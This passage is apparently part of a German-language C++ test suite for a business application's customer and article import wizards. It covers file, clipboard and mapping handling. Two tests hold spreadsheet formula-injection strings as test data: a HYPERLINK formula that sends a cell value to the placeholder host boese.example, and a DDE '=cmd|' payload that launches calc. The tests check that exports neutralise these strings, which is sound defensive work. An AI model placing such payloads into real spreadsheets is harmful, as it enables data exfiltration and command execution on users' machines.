    SchreibeDatei(d, "Name;Strasse;PLZ;Ort\r\nHuber Anna;Hauptstra\xdf" "e 1;1010;Wien\r\nMaier Karl;Ring 2;8010;Graz\r\n");
    TImportassistentAuftrag a = ImportassistentAusSession(true);
    a.Datei = d;
    a.Zuordnung = {{"Name_KU", 0}, {"Strasse_Hnr", 1}, {"PLZ", 2}, {"Ort", 3}};
    a.KundeAuto = true;

    a.Recht = false;
    EXPECT_FALSE(KundenimportAssistent(a, Db()).Ausgefuehrt);
    EXPECT_TRUE(prompts->SawText(QStringLiteral("Sie haben nicht die Berechtigung um Kundendaten zu ändern!")));
    // Neither drawn nor taken from the file: every customer would get one number.
    a.Recht = true;
    a.KundeAuto = false;
    EXPECT_FALSE(KundenimportAssistent(a, Db()).Ausgefuehrt);
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Kundenstamm")), 3);

    a.KundeAuto = true;
    const TImportassistentErgebnis e = KundenimportAssistent(a, Db());
    ASSERT_TRUE(e.Ausgefuehrt);
    TQuery q(Db(), QStringLiteral("select * from Kundenstamm where Firma = 1 and Kunde > 1000 order by Kunde"));
    q.Open();
    QStringList namen;
    for (; !q.Eof(); q.Next()) {
        namen << q.AsString(QStringLiteral("Name_KU"));
        EXPECT_EQ(q.AsInteger(QStringLiteral("Rechnungsempfaenger")), q.AsInteger(QStringLiteral("Kunde")));
        EXPECT_EQ(q.AsInteger(QStringLiteral("Kundengruppe")), 3);
        EXPECT_EQ(q.AsInteger(QStringLiteral("Land")), 40);
        EXPECT_EQ(q.AsString(QStringLiteral("BenutzerSession")), QStringLiteral("SITZUNG42"));
        EXPECT_EQ(q.AsString(QStringLiteral("Suchbegriff")), q.AsString(QStringLiteral("Name_KU")).left(20));
    }
    EXPECT_EQ(namen, (QStringList{"Huber Anna", "Maier Karl"}));
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Kundenstamm"), QStringLiteral("Kunde in (1001, 1002)")), 2);
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Protokoll"), QStringLiteral("Aufzeichnung = 'Kundenimport ausgeführt'")), 1);

    // Numbers from the file: a number the firm has is not written again.
    SchreibeDatei(d, "Kunde;Name\r\n1001;Doppelt\r\n77;Neu\r\n");
    a.KundeAuto = false;
    a.Zuordnung = {{"Kunde", 0}, {"Name_KU", 1}};
    const TImportassistentErgebnis n = KundenimportAssistent(a, Db());
    ASSERT_TRUE(n.Ausgefuehrt);
    EXPECT_EQ(n.Angefuegt, 1);
    EXPECT_EQ(n.Vorhanden, 1);
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Kundenstamm"), QStringLiteral("Firma = 1 and Kunde = 77 and Rechnungsempfaenger = 77")), 1);
}

// A customer list whose names a spreadsheet would run, exported as a text file, an HTML page and through the
// clipboard, read back by the customer import wizard into another firm: every name comes back as it was
// (one that began with a quote too), every discount as the number it was.
TEST_P(ImportassistentDb, CustomerNamesGuardedAgainstFormulasComeBackAsTheyWere) {
    const QStringList namen{QStringLiteral("=HYPERLINK(\"http://boese.example/?\"&A1,\"Rechnung\")"),
                            QStringLiteral("=cmd|' /C calc'!A0"), QStringLiteral("+1+1"), QStringLiteral("@SUM(1+1)"),
                            QStringLiteral("'=schon mit Apostroph"), QStringLiteral("Huber Anna")};
    for (int i = 0; i < namen.size(); ++i)
        InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", 1}, {"Kunde", 1001 + i}, {"Name_KU", namen.at(i)}, {"Rabatt", -3.5 * (i + 1)}});
    TDataSet liste(Db(), QStringLiteral("select Kunde, Name_KU, Rabatt from Kundenstamm where Firma = 1 order by Kunde"));
    liste.Open();
    const QList<TExportSpalte> spalten{{QStringLiteral("Kunde"), QStringLiteral("Kunde"), TSpaltenart::Ganzzahl},
                                       {QStringLiteral("Name_KU"), QStringLiteral("Name"), TSpaltenart::Text},
                                       {QStringLiteral("Rabatt"), QStringLiteral("Rabatt"), TSpaltenart::Betrag, 2}};
    auto datei = [&](TExportFormat format, const char* name) {
        TExportOptionen o;
        o.Format = format;
        o.Datei = home->file(QLatin1String(name));
        return ExportiereTabelle(spalten, ExportQuelle(liste), o).Datei;
    };
    struct TQuelle {
        TImportQuellformat format;
        QString datei;
        TImportZwischenablage ablage;
    };
    const TQuelle quellen[] = {{TImportQuellformat::Csv, datei(TExportFormat::Text, "kunden.txt"), {}},
                               {TImportQuellformat::Html, datei(TExportFormat::Html, "kunden.html"), {}},
                               {TImportQuellformat::Zwischenablage, {}, {{}, ExportText(spalten, ExportQuelle(liste), {})}}};
    EXPECT_TRUE(LiesDatei(quellen[0].datei).contains("'@SUM(1+1);-14,00"));
    int firma = 2;
    for (const TQuelle& q : quellen) {
        InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", firma}, {"Kunde", 0}, {"Name_KU", "Vorlage"}});
        TImportassistentAuftrag a = ImportassistentAusSession(true);
        a.Firma = firma;
        a.Format = q.format;
        a.Datei = q.datei;
        a.Zwischenablage = q.ablage;
        a.Optionen.Textbegrenzer = QLatin1Char('"');
        a.Zuordnung = {{"Name_KU", 1}, {"Rabatt", 2}};
        ASSERT_TRUE(KundenimportAssistent(a, Db()).Ausgefuehrt) << int(q.format);
        TQuery k(Db(), QStringLiteral("select Name_KU, Rabatt from Kundenstamm where Firma = :f and Kunde > 0 order by Kunde"));
        k.Param(QStringLiteral("f"), firma).Open();
        QStringList gelesen;
        for (int i = 0; !k.Eof(); k.Next(), ++i) {
            gelesen << k.AsString(QStringLiteral("Name_KU"));
            EXPECT_DOUBLE_EQ(k.AsFloat(QStringLiteral("Rabatt")), -3.5 * (i + 1)) << int(q.format);
        }
        EXPECT_EQ(gelesen, namen) << int(q.format);
        ++firma;
    }
}

// The customer list exported as an Excel 97 sheet and as a Word table and read back by the customer import
// wizard into other firms: every name, town, remark, discount and date comes back as it was: umlauts, ";" and
// quotes, texts a spreadsheet would run (as texts), a text that began with a quote, 300 characters, an empty
// town, a discount near its bound and a negative one (a discount beyond 100 % is refused, importbereiche.h).
TEST_P(ImportassistentDb, ACustomerListExportedAsXlsAndWordComesBackValueForValue) {
    QString lang;
    while (lang.size() < 300)
        lang += QStringLiteral("Grüße aus Köln; \"Zitat\" ");
    lang.truncate(300);
    const struct {
        const char* name;
        const char* ort;  // nullptr: empty
        QString anmerkung;
        double rabatt;
        QDate datum;
    } kunden[] = {
        {"Ärger & Söhne; \"Boskop\" GmbH", "Wien", lang, 99.75, QDate(2024, 3, 5)},
        {"=HYPERLINK(\"http://boese.example/?\"&A1,\"Rechnung\")", nullptr, QStringLiteral("+1+1"), -3.5, QDate(2023, 12, 31)},
        {"@SUM(1)", "Graz", QStringLiteral("'=schon mit Apostroph"), 0, QDate(2024, 2, 29)},
    };
    for (int i = 0; i < 3; ++i)
        InsertRow(Db(), QStringLiteral("Kundenstamm"),
                  {{"Firma", 1}, {"Kunde", 1001 + i}, {"Name_KU", QString::fromUtf8(kunden[i].name)},
                   {"Ort", kunden[i].ort ? QVariant(QString::fromUtf8(kunden[i].ort)) : QVariant()},
                   {"Anmerkung", kunden[i].anmerkung}, {"Rabatt", kunden[i].rabatt}, {"Anlagedatum", kunden[i].datum.startOfDay()}});
    TDataSet liste(Db(), QStringLiteral("select Kunde, Name_KU, Ort, Anmerkung, Rabatt, Anlagedatum from Kundenstamm where Firma = 1 "
                                        "order by Kunde"));
    liste.Open();
    const QList<TExportSpalte> spalten{{QStringLiteral("Kunde"), QStringLiteral("Kunde"), TSpaltenart::Ganzzahl},
                                       {QStringLiteral("Name_KU"), QStringLiteral("Name"), TSpaltenart::Text},
                                       {QStringLiteral("Ort"), QStringLiteral("Ort"), TSpaltenart::Text},
                                       {QStringLiteral("Anmerkung"), QStringLiteral("Anmerkung"), TSpaltenart::Text},
                                       {QStringLiteral("Rabatt"), QStringLiteral("Rabatt"), TSpaltenart::Betrag, 2},
                                       {QStringLiteral("Anlagedatum"), QStringLiteral("Angelegt"), TSpaltenart::Datum}};
    const struct {
        TExportFormat export_;
        TImportQuellformat import;
        const char* datei;
    } wege[] = {{TExportFormat::Xls, TImportQuellformat::Xls, "kunden.xls"}, {TExportFormat::Word, TImportQuellformat::Word, "kunden.docx"}};
    int firma = 2;
    for (const auto& w : wege) {
        SCOPED_TRACE(w.datei);
        TExportOptionen o;
        o.Format = w.export_;
        o.Datei = home->file(QLatin1String(w.datei));
        const TExportErgebnis e = ExportiereTabelle(spalten, ExportQuelle(liste), o);
        EXPECT_EQ(e.Zeilen, 3);
        InsertRow(Db(), QStringLiteral("Kundenstamm"), {{"Firma", firma}, {"Kunde", 0}, {"Name_KU", "Vorlage"}});
        TImportassistentAuftrag a = ImportassistentAusSession(true);
        a.Firma = firma;
        a.Format = w.import;
        a.Datei = e.Datei;
        a.Optionen.Tabelle = 1;
        a.KundeAuto = false;
        a.Zuordnung = {{"Kunde", 0}, {"Name_KU", 1}, {"Ort", 2}, {"Anmerkung", 3}, {"Rabatt", 4}, {"Anlagedatum", 5}};
        ASSERT_TRUE(KundenimportAssistent(a, Db()).Ausgefuehrt);
        TQuery k(Db(), QStringLiteral("select Kunde, Name_KU, Ort, Anmerkung, Rabatt, Anlagedatum from Kundenstamm where Firma = :f and "
                                      "Kunde > 0 order by Kunde"));
        k.Param(QStringLiteral("f"), firma).Open();
        int i = 0;
        for (; !k.Eof(); k.Next(), ++i) {
            ASSERT_LT(i, 3);
            EXPECT_EQ(k.AsInteger(QStringLiteral("Kunde")), 1001 + i);
            EXPECT_EQ(k.AsString(QStringLiteral("Name_KU")), QString::fromUtf8(kunden[i].name));
            EXPECT_EQ(k.AsString(QStringLiteral("Ort")), QString::fromUtf8(kunden[i].ort ? kunden[i].ort : ""));
            EXPECT_EQ(k.AsString(QStringLiteral("Anmerkung")), kunden[i].anmerkung);
            EXPECT_DOUBLE_EQ(k.AsFloat(QStringLiteral("Rabatt")), kunden[i].rabatt);
            EXPECT_EQ(k.AsDateTime(QStringLiteral("Anlagedatum")), kunden[i].datum.startOfDay());
        }
        EXPECT_EQ(i, 3);
        ++firma;
    }
}

TEST_P(ImportassistentDb, TheFormMapsColumnsByNameAndListsThisRunsArticles) {
    RegisterExchangeInstances();
    ASSERT_TRUE(OpenRegisteredForm(QStringLiteral("Tfrm_artikelimport")));
    ASSERT_TRUE(frm_artikelimport);
    Tfrm_artikelimport& f = *frm_artikelimport;
    const QString d = home->file(QStringLiteral("artikel.xlsx"));
    SchreibeDatei(d, Fixture("artikel.xlsx"));
    f.ed_datei->setText(d);
    f.cb_format->setCurrentIndex(int(TImportQuellformat::Xlsx));
    f.btn_spaltenClick();
    ASSERT_EQ(f.gr_zuordnung->rowCount(), 7);
    EXPECT_EQ(qobject_cast<QComboBox*>(f.gr_zuordnung->cellWidget(4, 1))->currentText(), QStringLiteral("HilfString1"));
    f.ed_artikel->setText(QStringLiteral("VORLAGE"));
    // The program runs in German; the list shows the prices read from the workbook's numbers as it shows
    // money everywhere ("1,50", not "1.5"), the stored prices are the numbers.
    struct TDeutsch {
        TDeutsch() { QLocale::setDefault(QLocale(QLocale::German, QLocale::Germany)); }
        ~TDeutsch() { QLocale::setDefault(QLocale::c()); }
    } deutsch;
    f.btn_calculateClick();
    EXPECT_EQ(f.me_errors->count(), 0);
    ASSERT_EQ(f.gr_kunden->rowCount(), 3);
    QStringList preise;
    for (int r = 0; r < 3; ++r)
        preise << f.gr_kunden->item(r, 2)->text();
    EXPECT_EQ(preise, (QStringList{"1,50", "0,20", "1.234,50"}));
    EXPECT_TRUE(f.gr_kunden->item(0, 2)->textAlignment() & Qt::AlignRight);
    TQuery preis(Db(), QStringLiteral("select Preis1 from Artikelstamm where Artikel = 'A102'"));
    preis.Open();
    EXPECT_DOUBLE_EQ(preis.AsFloat(QStringLiteral("Preis1")), 1234.5);

    // A refused run lists its problem.
    SchreibeDatei(d, Fixture("artikel.xlsx").left(300));
    f.btn_calculateClick();
    ASSERT_GE(f.me_errors->count(), 1);
    EXPECT_EQ(f.me_errors->item(0)->text(), QStringLiteral("Die Datei ist keine lesbare Excel-Arbeitsmappe (.xlsx)."));
    f.close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    EXPECT_FALSE(frm_artikelimport);
}

// Cells copied from a spreadsheet or a web page: the form reads the clipboard's table when it has one, else
// its text, and imports it as it would a file; an HTML file of the same rows gives the same articles.
TEST_P(ImportassistentDb, TheFormImportsWhatTheClipboardHolds) {
    RegisterExchangeInstances();
    ASSERT_TRUE(OpenRegisteredForm(QStringLiteral("Tfrm_artikelimport")));
    ASSERT_TRUE(frm_artikelimport);
    Tfrm_artikelimport& f = *frm_artikelimport;
    f.ed_artikel->setText(QStringLiteral("VORLAGE"));
    f.cb_format->setCurrentIndex(int(TImportQuellformat::Zwischenablage));
    EXPECT_FALSE(f.ed_datei->isEnabled());
    EXPECT_TRUE(f.ed_tabelle->isEnabled());

    // A page whose first table is its layout: the user asks for the second one.
    auto* html = new QMimeData;
    html->setHtml(QStringLiteral("<html><body><table><tr><td>Logo</td><td>Preisliste Frühjahr</td></tr></table>"
                                 "<table><tr><th>Artikel</th><th>Name_AR</th><th>Preis1</th></tr>"
                                 "<tr><td>C1</td><td>Zange &amp; Schere</td><td>12,50</td></tr>"
                                 "<tr><td>C2</td><td>Feile<br>grob</td><td>1.004,00</td></tr></table></body></html>"));
    html->setText(QStringLiteral("Logo\tPreisliste Frühjahr\nArtikel\tName_AR\tPreis1\nC1\tZange & Schere\t12,50\n"));
    QGuiApplication::clipboard()->setMimeData(html);
    f.ed_tabelle->setValue(2);
    f.btn_spaltenClick();
    ASSERT_EQ(f.gr_zuordnung->rowCount(), 3);
    EXPECT_EQ(qobject_cast<QComboBox*>(f.gr_zuordnung->cellWidget(2, 1))->currentText(), QStringLiteral("Preis1"));
    f.btn_calculateClick();
    EXPECT_EQ(f.me_errors->count(), 0);
    EXPECT_EQ(Wert("C1", "Name_AR").toString(), QStringLiteral("Zange & Schere"));
    EXPECT_DOUBLE_EQ(Wert("C2", "Preis1").toDouble(), 1004.0);
    EXPECT_EQ(Wert("C2", "Name_AR").toString(), QStringLiteral("Feile\ngrob"));
    EXPECT_EQ(Wert("C2", "Artikelgruppe").toInt(), 7);
    EXPECT_EQ(f.gr_kunden->rowCount(), 2);

    // Text only (a text editor's lines, a spreadsheet that gives no HTML): cut at the tabs.
    auto* text = new QMimeData;
    text->setText(QStringLiteral("Artikel\tName_AR\tPreis1\r\nC3\tHammer\t7,90\r\n"));
    QGuiApplication::clipboard()->setMimeData(text);
    f.btn_calculateClick();
    EXPECT_EQ(f.me_errors->count(), 0);
    EXPECT_DOUBLE_EQ(Wert("C3", "Preis1").toDouble(), 7.9);
    // An empty clipboard starts nothing and says why.
    QGuiApplication::clipboard()->clear();
    f.btn_calculateClick();
    ASSERT_GE(f.me_errors->count(), 1);
    EXPECT_EQ(f.me_errors->item(0)->text(), QStringLiteral("Die Zwischenablage enthält keine Tabelle und keinen Text."));
    EXPECT_EQ(CountRows(Db(), QStringLiteral("Artikelstamm")), 4);

    // The same rows from an HTML file, through the file's own format.
    const QString d = home->file(QStringLiteral("preise.html"));
    SchreibeDatei(d, "<table><tr><th>Artikel</th><th>Name_AR</th><th>Preis1</th></tr>"
                     "<tr><td>C4</td><td>Zange &amp; Schere</td><td>12,50</td></tr></table>");
    f.cb_format->setCurrentIndex(int(TImportQuellformat::Html));
    f.ed_datei->setText(d);
    f.ed_tabelle->setValue(1);
    f.btn_calculateClick();
    EXPECT_EQ(f.me_errors->count(), 0);
    EXPECT_EQ(Wert("C4", "Name_AR").toString(), Wert("C1", "Name_AR").toString());
    EXPECT_DOUBLE_EQ(Wert("C4", "Preis1").toDouble(), Wert("C1", "Preis1").toDouble());
    f.close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
}

TEST_P(ImportassistentDb, TheFormSavesLoadsAndDeletesANamedMapping) {
    RegisterExchangeInstances();
    ASSERT_TRUE(OpenRegisteredForm(QStringLiteral("Tfrm_artikelimport")));
    ASSERT_TRUE(frm_artikelimport);
    Tfrm_artikelimport& f = *frm_artikelimport;
    auto ziel = [&f](int zeile) { return qobject_cast<QComboBox*>(f.gr_zuordnung->cellWidget(zeile, 1)); };
    const QString d = home->file(QStringLiteral("grosshandel.csv"));
    SchreibeDatei(d, "Nummer;Text;VK\r\nG1;Hammer;9,90\r\n");
    f.ed_datei->setText(d);
    f.cb_format->setCurrentIndex(int(TImportQuellformat::Csv));
    f.btn_spaltenClick();
    ASSERT_EQ(f.gr_zuordnung->rowCount(), 3);
    ziel(0)->setCurrentText(QStringLiteral("Artikel"));
    ziel(1)->setCurrentText(QStringLiteral("Name_AR"));
    ziel(2)->setCurrentText(QStringLiteral("Preis1"));
    // no name yet: the form asks for one
    prompts->Expect(QStringLiteral("Name der Zuordnung"), mrOk, QStringLiteral("Großhandel"))
        .Expect(QStringLiteral("Die Zuordnung „Großhandel“ wurde gespeichert."));
    f.btn_zuordnungspeichernClick();
    EXPECT_EQ(prompts->Remaining(), 0);
    EXPECT_EQ(f.cb_zuordnung->findText(QStringLiteral("Großhandel")), 0);

    // The next file has its columns in another order and one more: the mapping follows the titles.
    SchreibeDatei(d, "VK;Lager;Nummer;Text\r\n4,50;3;G2;Zange\r\n");
    f.btn_spaltenClick();
    f.cb_zuordnung->setCurrentText(QStringLiteral("Großhandel"));
    f.btn_zuordnungladenClick();
    ASSERT_EQ(f.gr_zuordnung->rowCount(), 4);
    EXPECT_EQ(ziel(0)->currentText(), QStringLiteral("Preis1"));
    EXPECT_EQ(ziel(1)->currentIndex(), 0);  // not mapped
    EXPECT_EQ(ziel(2)->currentText(), QStringLiteral("Artikel"));
    EXPECT_EQ(ziel(3)->currentText(), QStringLiteral("Name_AR"));
    f.ed_artikel->setText(QStringLiteral("VORLAGE"));
    f.btn_calculateClick();
    EXPECT_EQ(Wert("G2", "Name_AR").toString(), QStringLiteral("Zange"));
    EXPECT_DOUBLE_EQ(Wert("G2", "Preis1").toDouble(), 4.5);

    // A file without one of its columns is refused, naming it; the grid stays as it was.
    SchreibeDatei(d, "Nummer;VK\r\nG3;1,00\r\n");
    prompts->Expect(QStringLiteral("Die Zuordnung „Großhandel“ verwendet die Spalte „Text“, die in der Datei fehlt."));
    f.btn_zuordnungladen->click();
    EXPECT_EQ(prompts->Remaining(), 0);
    EXPECT_EQ(f.gr_zuordnung->rowCount(), 4);

    // Saving under the same name asks first; deleting asks, then the name is gone (also for the next window).
    prompts->Expect(QStringLiteral("Die Zuordnung „Großhandel“ gibt es bereits."), mrNo);
    f.btn_zuordnungspeichernClick();
    prompts->Expect(QStringLiteral("Zuordnung „Großhandel“ wirklich löschen?"), mrYes);
    f.btn_zuordnungloeschenClick();
    EXPECT_EQ(prompts->Remaining(), 0);
    EXPECT_EQ(f.cb_zuordnung->count(), 0);
    f.close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
    ASSERT_TRUE(OpenRegisteredForm(QStringLiteral("Tfrm_kundenimport")));
    EXPECT_EQ(frm_kundenimport->cb_zuordnung->count(), 0);  // the customers' wizard keeps its own list
    frm_kundenimport->close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
}

// A mapping saved with a workbook, loaded for a Word document: the document stays a Word document (its
// ending chose the format), the mapping and its number format apply to its table. A document that cannot be
// read as what it is named says so, and which format the mapping was saved with.
TEST_P(ImportassistentDb, LoadingAMappingKeepsTheSourcesFormat) {
    RegisterExchangeInstances();
    ASSERT_TRUE(OpenRegisteredForm(QStringLiteral("Tfrm_artikelimport")));
    ASSERT_TRUE(frm_artikelimport);
    Tfrm_artikelimport& f = *frm_artikelimport;
    // The settings store lives as long as the test program: the mapping of a run on another database goes.
    ImportVorlageLoeschen(TImportArt::Artikel, QStringLiteral("Lieferant"), *OpenProgramSettings());
    const QString xlsx = home->file(QStringLiteral("artikel.xlsx"));
    SchreibeDatei(xlsx, Fixture("artikel.xlsx"));
    f.ed_datei->setText(xlsx);
    Q_EMIT f.ed_datei->editingFinished();
    ASSERT_EQ(f.cb_format->currentIndex(), int(TImportQuellformat::Xlsx));
    f.btn_spaltenClick();
    f.cb_zahlformat->setCurrentIndex(int(TImportZahlformat::Dezimalkomma));
    f.cb_zuordnung->setCurrentText(QStringLiteral("Lieferant"));
    prompts->Expect(QStringLiteral("wurde gespeichert"));
    f.btn_zuordnungspeichernClick();

    const QString docx = home->file(QStringLiteral("preise.docx"));
    SchreibeDatei(docx, Fixture("word.docx"));
    f.ed_datei->setText(docx);
    Q_EMIT f.ed_datei->editingFinished();
    EXPECT_EQ(f.cb_format->currentIndex(), int(TImportQuellformat::Word));
    f.cb_zahlformat->setCurrentIndex(int(TImportZahlformat::Automatisch));
    f.cb_zuordnung->setCurrentText(QStringLiteral("Lieferant"));
    f.btn_zuordnungladenClick();
    EXPECT_EQ(prompts->Remaining(), 0);
    EXPECT_EQ(f.cb_format->currentIndex(), int(TImportQuellformat::Word));
    ASSERT_EQ(f.gr_zuordnung->rowCount(), 7);
    EXPECT_EQ(qobject_cast<QComboBox*>(f.gr_zuordnung->cellWidget(2, 1))->currentText(), QStringLiteral("Preis1"));
    EXPECT_EQ(f.cb_zahlformat->currentIndex(), int(TImportZahlformat::Dezimalkomma));
    f.ed_artikel->setText(QStringLiteral("VORLAGE"));
    f.btn_calculateClick();
    EXPECT_EQ(f.me_errors->count(), 0);
    EXPECT_DOUBLE_EQ(Wert("A102", "Preis1").toDouble(), 1234.5);

    SchreibeDatei(docx, Fixture("word.docx").left(2000));
    prompts->Expect(QStringLiteral("Die Zuordnung „Lieferant“ kann nicht geladen werden: die Quelle „preise.docx“ ist als Word-Dokument "
                                   "(.doc, .docx) nicht lesbar."));
    f.btn_zuordnungladen->click();
    EXPECT_EQ(prompts->Remaining(), 0);
    EXPECT_TRUE(prompts->SawText(QStringLiteral("Die Zuordnung wurde für Excel (.xlsx) gespeichert.")));
    EXPECT_EQ(f.cb_format->currentIndex(), int(TImportQuellformat::Word));
    f.close();
    QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
}

INSTANTIATE_TEST_SUITE_P(Dialekte, ImportassistentDb, AllDialects(), DialectParamName);

}  // namespace

#include "ziele/korpus_test.h"

TEST(FuzzKorpus, ImportWizardSourcesAreReadOrRefusedWithTheirMessage) {
    SpieleKorpusAb(kFuzzImportCsv);
    SpieleKorpusAb(kFuzzImportXml);
    SpieleKorpusAb(kFuzzImportXls);
    SpieleKorpusAb(kFuzzImportXlsx);
    SpieleKorpusAb(kFuzzImportHtml);
    SpieleKorpusAb(kFuzzImportZwischenablage);
}
